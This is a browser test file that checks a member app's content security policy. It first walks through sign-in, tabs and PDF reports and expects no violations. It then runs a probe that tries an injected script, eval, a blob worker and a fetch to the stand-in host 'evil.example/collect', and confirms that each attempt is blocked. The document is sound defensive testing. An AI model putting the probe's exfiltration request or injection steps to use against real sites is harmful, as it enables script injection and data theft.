import { describe, expect, test } from 'vitest';
import { pick } from './support/fields';
import { useApp } from './support/harness';
import { signInWithCode } from './support/member';

const PETER = '0712345678';

/** Every violation the page reports, as "directive blocked-address", from the first script on. */
function watchViolations(): void {
  const seen: string[] = [];
  (window as unknown as { __violations: string[] }).__violations = seen;
  document.addEventListener('securitypolicyviolation', (e) => seen.push(`${e.effectiveDirective} ${e.blockedURI}`));
}

/** Tries what the policy forbids, and notes in `window.__probe` what came of each. */
const PROBE = `(async () => {
  const script = document.createElement('script');
  script.textContent = 'window.__injected = 1';
  document.head.append(script);
  let evaluated = 'ran';
  try {
    new Function('return 1')();
  } catch {
    evaluated = 'refused';
  }
  const worker = await new Promise((resolve) => {
    try {
      const started = new Worker(URL.createObjectURL(new Blob(['postMessage(1)'], { type: 'text/javascript' })));
      started.onmessage = () => resolve('started');
      started.onerror = () => resolve('refused');
    } catch {
      resolve('refused');
    }
  });
  let fetched = 'sent';
  try {
    await fetch('https://evil.example/collect');
  } catch {
    fetched = 'refused';
  }
  window.__probe = { injected: window.__injected ?? null, evaluated, fetched, worker };
})();`;

describe('the content security policy', () => {
  const app = useApp();
  const violations = () => app.page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);

  test(
    'the app runs under it with no violation: sign-in, the tabs, a money flow, a modal and the PDF viewer',
    {
      timeout: 60_000,
    },
    async () => {
      await app.context.addInitScript(watchViolations);
      const peter = (await app.stand.members()).find((m) => m.phone === PETER)!;
      await signInWithCode(app, peter.phone, peter.pin);
      const { page } = app;
      for (const [tab, screen] of [
        ['Loans', 'app-loans'],
        ['Checkoff', 'app-expenses'],
        ['Profile', 'app-profile'],
        ['Home', 'app-home'],
      ]) {
        await page.locator('ion-tab-button', { hasText: tab }).click();
        await expect.poll(() => page.locator(`${screen}`).isVisible()).toBe(true);
      }
      await page.locator('app-home').getByRole('button', { name: 'Mobile Deposit', exact: true }).click();
      await expect.poll(() => page.locator('app-deposit').getByRole('button', { name: 'Next' }).count()).toBe(1);
      await page.goBack();
      await page.locator('app-home').getByRole('button', { name: 'Reports' }).click();
      await page.locator('app-member-reports').getByRole('button', { name: 'Detailed Statement' }).click();
      await expect
        .poll(() => page.locator('app-pdf-viewer app-pdf-view .textLayer').allInnerTexts())
        .toContainEqual(expect.stringContaining('DETAILED STATEMENT'));
      await page.goBack();
      await page.locator('app-member-reports').getByRole('button', { name: 'Dividend Slip' }).click();
      await pick(page.locator('app-pdf-viewer ion-select'), '2024/2025');
      await expect
        .poll(() => page.locator('app-pdf-viewer app-pdf-view .textLayer').allInnerTexts())
        .toContainEqual(expect.stringContaining('DIVIDEND SLIP 2024/2025'));
      // The inlined critical styles were followed by the whole style sheet.
      expect(
        await page.evaluate(() =>
          [...document.styleSheets].some((s) => s.href?.endsWith('/styles.css') && s.media.mediaText === 'all'),
        ),
      ).toBe(true);
      expect(await violations()).toEqual([]);
    },
  );

  test('it is in force: an injected script, eval, a request off the app and a worker from elsewhere are refused', async () => {
    app.allowConsoleError(/Content Security Policy/);
    await app.context.addInitScript(watchViolations);
    // A script of the app's own origin that tries each; code a test evaluates would not be held to the policy.
    await app.context.route('**/policy-probe.js', (route) =>
      route.fulfill({ contentType: 'text/javascript', body: PROBE }),
    );
    await app.open('/');
    await expect.poll(() => app.page.locator('app-intro').isVisible()).toBe(true);
    await app.page.evaluate(() => {
      const probe = document.createElement('script');
      probe.src = '/policy-probe.js';
      document.head.append(probe);
    });
    await expect
      .poll(() => app.page.evaluate(() => (window as unknown as { __probe?: unknown }).__probe ?? null))
      .toEqual({ injected: null, evaluated: 'refused', fetched: 'refused', worker: 'refused' });
    await expect
      .poll(async () => [...new Set((await violations()).map((v) => v.split(' ')[0]))].sort())
      .toEqual(['connect-src', 'script-src', 'script-src-elem', 'worker-src']);
  });
});
